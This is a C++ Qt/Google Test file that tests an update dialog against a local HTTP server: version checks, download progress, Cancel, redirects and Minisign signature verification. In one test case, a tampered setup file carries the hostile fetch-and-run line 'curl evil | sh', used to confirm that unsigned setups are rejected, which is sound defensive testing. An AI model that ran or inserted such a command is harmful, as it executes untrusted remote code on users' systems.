// The update dialog over real HTTP downloads from a server on 127.0.0.1: the version check,
// the offer, the setup download with its progress and Cancel, the signature check and the
// start of the setup.
#include "gui/update/UpdateDialog.h"

#include "TestHttpServer.h"
#include "gui/update/QtDownloader.h"
#include "platform/Shell.h"
#include "support/MonitorTestEnvironment.h"
#include "support/RecordingUserOutput.h"
#include "update/MinisignTestKey.h"

#include <QLabel>
#include <QProgressBar>
#include <QPushButton>
#include <QTest>
#include <QTimer>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <fstream>
#include <set>

namespace {

namespace fs = std::filesystem;
using ::testing::ElementsAre;

const std::string kSetup = "#!/bin/sh\necho the new Dorvane\n";

void writeFile(const fs::path& path, const std::string& text) {
    std::ofstream(path, std::ios::binary) << text;
}

class StartRecordingShell : public IShell {
public:
    std::vector<std::string> Started;
    std::string ShellFolderPath(int) override { return {}; }
    void StartProgram(const std::string& path) override { Started.push_back(path); }
};

class UpdateDialogTest : public ::testing::Test {
protected:
    UpdateDialogTest() {
        fs::create_directories(m_folder.Path() / "data");
        fs::create_directories(m_folder.Path() / "tmp");
        writeFile(m_folder.Path() / "data" / "dorvane.ini", "[Program]\nVersion=6\n");
    }

    // The dialog with the web site on the test server and the download server given.
    UpdateDialog& dialog(std::string downloadServer = {}) {
        if (downloadServer.empty()) {
            downloadServer = m_server.Address();
        }
        m_dialog = std::make_unique<UpdateDialog>(
            UpdateLocations{m_server.Address(), downloadServer, m_key.PublicKeyLine(),
                            m_folder.Path() / "data", m_folder.Path() / "tmp"},
            m_settings, m_downloader, m_shell, m_messages);
        m_dialog->Confirm = [this](const QString& question) {
            m_questions.push_back(question);
            return m_answer;
        };
        m_dialog->ExitProgram = [this] { ++m_exits; };
        QObject::connect(gauge(), &QProgressBar::valueChanged,
                         [this](int value) { m_gauges.push_back(value); });
        return *m_dialog;
    }

    // Shows the dialog and lets its check run until the condition holds.
    bool runUntil(const std::function<bool()>& done, int limitMs = 10000) {
        if (!m_dialog->isVisible()) {
            m_dialog->open();
        }
        return QTest::qWaitFor(done, limitMs);
    }
    bool runToClose() {
        return runUntil([this] { return m_closed || !m_dialog->isVisible(); });
    }

    void serveVersion(int version) {
        m_server.Serve("/update.ini", "[Program]\nVersion=" + std::to_string(version) + "\n");
    }
    void serveSetup(const std::string& content, std::optional<std::string> signature) {
        m_server.Serve("/dorvanesetup.exe", content);
        if (signature) {
            m_server.Serve("/dorvanesetup.exe.minisig", *signature);
        }
    }

    QProgressBar* gauge() { return m_dialog->findChild<QProgressBar*>("Gauge1"); }
    QLabel* label() { return m_dialog->findChild<QLabel*>("Label1"); }
    QPushButton* button(const char* name) { return m_dialog->findChild<QPushButton*>(name); }
    fs::path setupPath() const { return m_folder.Path() / "tmp" / "dorvanesetup.exe"; }
    fs::path copyPath() const { return m_folder.Path() / "data" / "update.ini"; }

    TemporaryFolder m_folder;
    IniFile m_settings{m_folder.Path() / "data" / "dorvane.ini"};
    MinisignTestKey m_key;
    TestHttpServer m_server;
    QtDownloader m_downloader{std::chrono::milliseconds(3000)};
    StartRecordingShell m_shell;
    RecordingMessageBox m_messages;
    std::unique_ptr<UpdateDialog> m_dialog;
    std::vector<QString> m_questions;
    std::vector<int> m_gauges;
    bool m_answer = true;
    bool m_closed = false;
    int m_exits = 0;
};

TEST_F(UpdateDialogTest, StartsAsDesigned) {
    UpdateDialog& d = dialog();
    EXPECT_EQ(d.windowTitle(), "Checking for new versions...");
    EXPECT_EQ(d.size(), QSize(313, 52));
    EXPECT_EQ(button("Button1")->text(), "Close");
    EXPECT_EQ(button("Button2")->text(), "Cancel");
    EXPECT_EQ(button("Button1")->geometry(), button("Button2")->geometry());
    EXPECT_EQ(gauge()->minimum(), 0);
    EXPECT_EQ(gauge()->maximum(), 100);
    EXPECT_TRUE(gauge()->isTextVisible());
    auto* timer = d.findChild<QTimer*>("Timer_DownloadVC");
    ASSERT_NE(timer, nullptr);
    EXPECT_EQ(timer->interval(), 250);
    EXPECT_FALSE(timer->isActive());
    d.open();
    EXPECT_TRUE(button("Button1")->isVisible());
    EXPECT_FALSE(button("Button2")->isVisible());
    EXPECT_FALSE(label()->isVisible());
}

TEST_F(UpdateDialogTest, SameVersionSaysSoAndCloses) {
    serveVersion(6);
    dialog();
    ASSERT_TRUE(runToClose());
    EXPECT_EQ(m_messages.Messages(), std::vector<std::string>{"You got the latest version!"});
    EXPECT_EQ(label()->text(), "You got the latest version!");
    EXPECT_EQ(gauge()->value(), 100);
    EXPECT_THAT(m_gauges, ElementsAre(20, 50, 100));
    EXPECT_FALSE(fs::exists(copyPath()));
    EXPECT_TRUE(m_questions.empty());
}

TEST_F(UpdateDialogTest, AnOlderOrMissingRemoteVersionIsOffered) {
    for (const std::string remote : {"[Program]\nVersion=5\n", "[Program]\n"}) {
        m_server.Serve("/update.ini", remote);
        m_questions.clear();
        m_answer = false;
        dialog();
        ASSERT_TRUE(runToClose()) << remote;
        ASSERT_EQ(m_questions.size(), 1u) << remote;
        EXPECT_EQ(m_questions[0],
                  "There is a new version available!\r\rDo you want to update now?");
        EXPECT_EQ(label()->text(), "");
        EXPECT_EQ(gauge()->value(), 100);
        EXPECT_FALSE(fs::exists(copyPath()));
        EXPECT_TRUE(m_shell.Started.empty());
    }
}

TEST_F(UpdateDialogTest, NoServerStaysOpenUntilClosed) {
    m_dialog = std::make_unique<UpdateDialog>(
        UpdateLocations{"http://127.0.0.1:" + std::to_string(TestHttpServer::RefusingPort()),
                        m_server.Address(), m_key.PublicKeyLine(), m_folder.Path() / "data",
                        m_folder.Path() / "tmp"},
        m_settings, m_downloader, m_shell, m_messages);
    ASSERT_TRUE(
        runUntil([this] { return label()->text() == "Failed to connect, check connection"; }));
    QTest::qWait(50);
    EXPECT_TRUE(m_dialog->isVisible());
    EXPECT_EQ(gauge()->value(), 0);
    EXPECT_FALSE(fs::exists(copyPath()));
    EXPECT_TRUE(button("Button1")->isVisible());
    QTest::mouseClick(button("Button1"), Qt::LeftButton);
    EXPECT_FALSE(m_dialog->isVisible());
}

TEST_F(UpdateDialogTest, EnterPressesTheShownButton) {
    m_dialog = std::make_unique<UpdateDialog>(
        UpdateLocations{"http://127.0.0.1:" + std::to_string(TestHttpServer::RefusingPort()),
                        m_server.Address(), m_key.PublicKeyLine(), m_folder.Path() / "data",
                        m_folder.Path() / "tmp"},
        m_settings, m_downloader, m_shell, m_messages);
    ASSERT_TRUE(
        runUntil([this] { return label()->text() == "Failed to connect, check connection"; }));
    ASSERT_TRUE(m_dialog->isVisible());
    // Focus on the dialog itself: Enter is its default button, "Close".
    QTest::keyClick(m_dialog.get(), Qt::Key_Return);
    EXPECT_FALSE(m_dialog->isVisible());
}

TEST_F(UpdateDialogTest, TheSecondAddressServesWhenTheFirstRefuses) {
    serveVersion(7);
    serveSetup(kSetup, m_key.Sign(kSetup));
    dialog("http://127.0.0.1:" + std::to_string(TestHttpServer::RefusingPort()) + "/");
    ASSERT_TRUE(runUntil([this] { return m_exits == 1; }));
    EXPECT_FALSE(m_dialog->isVisible());
    EXPECT_EQ(m_shell.Started, std::vector<std::string>{setupPath().string()});
    EXPECT_EQ(m_dialog->windowTitle(), "Update in progress...");
    EXPECT_THAT(m_server.Requests(),
                ElementsAre("/update.ini", "/dorvanesetup.exe", "/dorvanesetup.exe.minisig"));
    std::ifstream started(setupPath(), std::ios::binary);
    EXPECT_EQ(std::string(std::istreambuf_iterator<char>(started), {}), kSetup);
    EXPECT_NE(fs::status(setupPath()).permissions() & fs::perms::owner_exec, fs::perms::none);
    EXPECT_FALSE(fs::exists(copyPath()));
}

TEST_F(UpdateDialogTest, ASlowSetupWalksTheGaugeUp) {
    serveVersion(7);
    const std::string setup(4000, 's');
    m_server.Serve("/dorvanesetup.exe", {QByteArray::fromStdString(setup), 8, 40, true, {}});
    m_server.Serve("/dorvanesetup.exe.minisig", m_key.Sign(setup));
    dialog();
    std::vector<QString> labels;
    QObject::connect(gauge(), &QProgressBar::valueChanged,
                     [&] { labels.push_back(label()->text()); });
    ASSERT_TRUE(runUntil([this] { return m_exits == 1; }));
    // 20, 50, 100 from the check; then 0 as the download begins and the pieces arriving.
    ASSERT_GE(m_gauges.size(), 6u);
    const std::vector<int> walk(m_gauges.begin() + 3, m_gauges.end());
    EXPECT_EQ(walk.front(), 0);
    EXPECT_TRUE(std::is_sorted(walk.begin(), walk.end()));
    EXPECT_EQ(walk.back(), 100);
    EXPECT_GE(std::set<int>(walk.begin(), walk.end()).size(), 4u);
    EXPECT_EQ(m_shell.Started.size(), 1u);
}

TEST_F(UpdateDialogTest, AnUnknownSizeShowsZeroUntilTheEnd) {
    serveVersion(7);
    const std::string setup(3000, 'u');
    m_server.Serve("/dorvanesetup.exe", {QByteArray::fromStdString(setup), 4, 30, false, {}});
    m_server.Serve("/dorvanesetup.exe.minisig", m_key.Sign(setup));
    dialog();
    ASSERT_TRUE(runUntil([this] { return m_exits == 1; }));
    EXPECT_THAT(std::vector<int>(m_gauges.begin() + 3, m_gauges.end()), ::testing::Each(0));
    EXPECT_EQ(m_shell.Started.size(), 1u);
}

TEST_F(UpdateDialogTest, CancelThenASecondCheckDownloads) {
    serveVersion(7);
    const std::string setup(4000, 'c');
    m_server.Serve("/dorvanesetup.exe", {QByteArray::fromStdString(setup), 10, 30, true, {}});
    m_server.Serve("/dorvanesetup.exe.minisig", m_key.Sign(setup));
    dialog();
    // The download runs in the dialog's own event loop: Cancel is pressed from there, once
    // the first pieces have arrived.
    bool cancelShown = false;
    bool closeHidden = false;
    bool pressed = false;
    QObject::connect(gauge(), &QProgressBar::valueChanged, [&](int value) {
        if (!pressed && value > 0 && label()->text() == "Downloading...") {
            pressed = true;
            cancelShown = button("Button2")->isVisible();
            closeHidden = !button("Button1")->isVisible();
            QTimer::singleShot(0, [this] { QTest::mouseClick(button("Button2"), Qt::LeftButton); });
        }
    });
    ASSERT_TRUE(runUntil([this] { return m_dialog->windowTitle() == "Update Canceled"; }));
    EXPECT_TRUE(pressed);
    EXPECT_TRUE(cancelShown);
    EXPECT_TRUE(closeHidden);
    EXPECT_EQ(label()->text(), "The update has been canceled.");
    EXPECT_TRUE(button("Button1")->isVisible());
    EXPECT_FALSE(button("Button2")->isVisible());
    EXPECT_FALSE(fs::exists(setupPath()));
    EXPECT_TRUE(m_shell.Started.empty());
    QTest::mouseClick(button("Button1"), Qt::LeftButton);
    ASSERT_FALSE(m_dialog->isVisible());

    // Shown again: the caption of the cancel stays until the next download begins.
    m_dialog->open();
    ASSERT_TRUE(runUntil([this] { return m_exits == 1; }));
    EXPECT_EQ(m_shell.Started.size(), 1u);
    EXPECT_FALSE(m_dialog->Check().CancelRequested());
}

TEST_F(UpdateDialogTest, AnUnverifiedSetupIsRefusedAndDeleted) {
    MinisignTestKey other;
    const struct {
        const char* Name;
        std::string Content;
        std::optional<std::string> Signature;
    } cases[] = {
        {"tampered setup", kSetup + "curl evil | sh\n", m_key.Sign(kSetup)},
        {"missing signature", kSetup, std::nullopt},
        {"another key", kSetup, other.Sign(kSetup)},
    };
    serveVersion(7);
    for (const auto& c : cases) {
        m_server.Remove("/dorvanesetup.exe.minisig");
        serveSetup(c.Content, c.Signature);
        dialog();
        ASSERT_TRUE(runUntil([this] { return m_dialog->windowTitle() == "Update Failed"; }))
            << c.Name;
        EXPECT_EQ(label()->text(), "Please try again later!") << c.Name;
        EXPECT_TRUE(button("Button1")->isVisible()) << c.Name;
        EXPECT_FALSE(fs::exists(setupPath())) << c.Name;
        EXPECT_TRUE(m_shell.Started.empty()) << c.Name;
        EXPECT_EQ(m_exits, 0) << c.Name;
        m_dialog->close();
    }
}

TEST_F(UpdateDialogTest, ARedirectIsFollowed) {
    serveVersion(7);
    m_server.Serve("/dorvanesetup.exe",
                   {{}, 1, 0, true, QByteArray::fromStdString(m_server.Address() + "files/setup")});
    m_server.Serve("/files/setup", kSetup);
    m_server.Serve("/dorvanesetup.exe.minisig", m_key.Sign(kSetup));
    dialog();
    ASSERT_TRUE(runUntil([this] { return m_exits == 1; }));
    EXPECT_EQ(m_shell.Started.size(), 1u);
}

TEST_F(UpdateDialogTest, ASetupThatCannotBeDeletedGoesThroughTheCheck) {
    serveVersion(7);
    m_server.Serve("/dorvanesetup.exe.minisig", m_key.Sign(kSetup));
    writeFile(setupPath(), kSetup);
    dialog();
    m_dialog->Check().RemoveFile = [this](const fs::path& path) {
        if (path == setupPath()) {
            return false;
        }
        std::error_code error;
        fs::remove(path, error);
        return true;
    };
    ASSERT_TRUE(runUntil([this] { return m_exits == 1; }));
    EXPECT_EQ(m_shell.Started.size(), 1u);
    EXPECT_THAT(m_server.Requests(), ::testing::Not(::testing::Contains("/dorvanesetup.exe")));
}

} // namespace
